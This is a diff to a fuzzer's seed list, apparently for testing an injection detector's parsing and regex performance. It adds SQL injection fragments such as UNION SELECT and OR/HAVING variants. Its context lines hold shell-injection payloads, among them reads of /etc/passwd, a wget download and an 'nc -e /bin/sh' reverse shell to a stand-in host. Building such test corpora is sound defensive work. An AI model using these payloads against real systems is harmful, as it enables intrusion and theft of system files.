@@ -161,6 +161,13 @@ const char *const kSeeds[] = {
     "\n'\n  \n regexp x", "\n\n\"\n\n regexp(", "\n;\n \n(load_file(", "\n \n load_file (", "\n;\n`\t\nregexp;",
     "a\n--\n-- alter table", "\n\r\n\r\n\rinsert", "\n1\n2\n3 as t from u", "\n\n\n\n", "\n;; '\n\n create x",
     "\n,\n,'\n\nregexp\n", "\n \n\n1\n\nas x from", "\n)\n)\n)\n) end);", "\n@\n@\n update",
+    // runs that two quantifiers could share, where only one way through can match
+    "in (1, 2)", "in+( \"1\" x)", "in ((1)", "x in(  9 )", " in\t(\"a\"b)", "in (1(2)", "(in (1)", "in (x)",
+    "\"nand  a = b having  ", "' or x=1 having\t", "\"like a=b having x", "` xor  a b=c  having ", "\"and  =1 having ",
+    "\"@ ( \"x!y", "'$ @ a.b", "\"#  (( ab--c", "\"*x..\"", "' ~ \t` a%%b",
+    "union all select ", "union distinct(select ", "union !@([ select\t", "union ( [ select ", "unionallselect ",
+    "union all(select  ", "union ((select ", "union [ ( select ", "union @ all select ",
+    "select  a,b from  ", "select\tfrom from ", "select x from y from z ", "select (a) from\n", "select from ",
     // shell
     ";ls -la", "|cat /etc/passwd", "$(whoami)", "`id`", "&& wget http://x/y", "=/bin/sh -c id",
     "; /usr/bin/curl x", "|| nc -e /bin/sh x", "${IFS}cat${IFS}/etc/passwd", "\nping -c 1 x",
